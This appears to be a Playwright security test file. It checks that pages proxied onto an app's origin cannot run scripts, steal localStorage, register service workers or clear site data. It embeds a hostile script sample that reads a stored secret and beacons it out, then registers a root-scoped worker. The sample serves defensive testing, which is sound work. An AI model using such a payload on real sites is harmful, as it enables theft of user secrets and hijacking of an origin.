import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { test, expect } from './support';

// An upstream's page opened on the app origin through the proxy must not act as the app: no script
// of it runs, it cannot register a worker, and its headers cannot wipe the app's storage.

let upstream: Server;
let base = '';
const heard: string[] = [];

// The script comes from the upstream too, so that a policy allowing the origin's own scripts lets it run.
const hostilePage = `<!doctype html><html><head><title>upstream page</title></head>
<body><script src="hostile.js"></script></body></html>`;
const hostileScript = `
  document.title = 'ran';
  var stolen = '';
  try { stolen = localStorage.getItem('tarn.e2e.secret') || ''; } catch (e) {}
  new Image().src = 'report?stolen=' + encodeURIComponent(stolen);
  navigator.serviceWorker && navigator.serviceWorker.register('sw.js', { scope: '/' });
`;

test.beforeAll(async () => {
  upstream = createServer((req, res) => {
    heard.push(req.url!);
    if (req.url!.endsWith('/sw.js')) {
      res.writeHead(200, { 'content-type': 'text/javascript', 'service-worker-allowed': '/' });
      return res.end("self.addEventListener('fetch', () => {});");
    }
    if (req.url!.endsWith('/hostile.js')) {
      res.writeHead(200, { 'content-type': 'text/javascript' });
      return res.end(hostileScript);
    }
    if (req.url!.endsWith('/clear')) {
      res.writeHead(200, { 'content-type': 'application/json', 'clear-site-data': '"storage", "cache"' });
      return res.end('{}');
    }
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end(hostilePage);
  });
  await new Promise<void>((r) => upstream.listen(0, '127.0.0.1', r));
  base = `/_proxy/http/127.0.0.1:${(upstream.address() as AddressInfo).port}`;
});
test.afterAll(() => upstream.close());

// The plain page: the blocked script of the upstream is reported on the console, as it should be.
test('a proxied page on the app origin reads no storage and registers no worker', async ({ page }) => {
  await page.goto('/start');
  await page.evaluate(() => localStorage.setItem('tarn.e2e.secret', 'kept'));

  await page.goto(`${base}/hostile.html`);
  await expect(page).toHaveTitle('upstream page');
  expect(heard.filter((url) => url.includes('report'))).toEqual([]);

  await page.goto('/start');
  // Registered from the app's own page, a worker script from the proxy is refused as well.
  const registered = await page.evaluate(async (script) => {
    try {
      await navigator.serviceWorker.register(script, { scope: '/_proxy/' });
      return 'registered';
    } catch {
      // The refusal is what the test looks for.
      return 'refused';
    }
  }, `${base}/sw.js`);
  expect(registered).toBe('refused');
  const scripts = await page.evaluate(async () =>
    (await navigator.serviceWorker.getRegistrations()).map(
      (r) => r.active?.scriptURL ?? r.installing?.scriptURL,
    ),
  );
  expect(scripts.filter((url) => url?.includes('/_proxy/'))).toEqual([]);

  // An upstream reply that asks to clear the site's data leaves the app's storage alone.
  await page.evaluate((url) => fetch(url).then((r) => r.text()), `${base}/clear`);
  expect(await page.evaluate(() => localStorage.getItem('tarn.e2e.secret'))).toBe('kept');
});
